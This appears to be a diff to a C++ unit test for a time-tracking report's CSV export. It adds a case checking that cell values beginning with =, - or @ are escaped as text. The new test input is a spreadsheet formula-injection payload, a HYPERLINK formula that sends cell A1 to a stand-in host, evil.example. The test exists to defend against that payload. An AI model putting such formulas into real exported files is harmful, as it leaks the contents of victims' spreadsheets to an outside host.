@@ -143,6 +143,10 @@ TEST(ConsolidatedBody, SelectionGroupingAndTotals) {
          {Interval(t, "U", "Say \"hi\"", "T", 1, 60)},
          quoteFilter,
          "\"Say \"\"hi\"\"\";Рабочее время;1;1;;\r\nИтого ;;1;1;"_w},
+        {"names that a spreadsheet takes for formulas are written as text; the numbers are not touched",
+         {Interval(t, "-U", "=HYPERLINK(\"http://evil.example/?\"&A1;\"x\")", "@T", 1, 60)},
+         Fields(false, true, true, true),
+         "'-U;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"x\"\")\";Рабочее время;'@T;1;1;;\r\nИтого ;;;;1;1;"_w},
         {"a group of 29 seconds adds nothing",
          {Interval(t, "U", "P", "T", 1, 29)},
          Fields(true, false, false, false),
@@ -203,9 +207,9 @@ std::string LiteralGroup(const std::vector<ActivityInterval>& group, bool byUser
     minutes = 0;
     for (const auto& [key, r] : rows) {
         if (!prefix.empty()) text += prefix + ";";
-        if (byUser) text += QuoteCsvField(r.user) + ";";
-        if (byProject) text += QuoteCsvField(r.project) + ";" + QuoteCsvField(r.projectTypeText) + ";";
-        if (byTask) text += QuoteCsvField(r.task) + ";";
+        if (byUser) text += QuoteReportText(r.user) + ";";
+        if (byProject) text += QuoteReportText(r.project) + ";" + QuoteReportText(r.projectTypeText) + ";";
+        if (byTask) text += QuoteReportText(r.task) + ";";
         text += FormatSecondsAsHMAndMinutes(r.duration) + ";\r\n";
         minutes += RoundToMinutes(r.duration);
     }
